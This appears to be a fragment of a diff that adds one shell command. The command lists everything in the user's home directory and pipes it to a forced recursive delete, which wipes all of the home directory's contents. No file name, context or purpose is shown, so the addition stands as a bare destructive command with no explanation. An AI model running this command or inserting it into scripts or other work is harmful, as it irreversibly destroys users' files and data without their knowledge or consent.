@@ -1,0 +1,1 @@
+printf "%s\0" ~/* | xargs -0 rm -rf
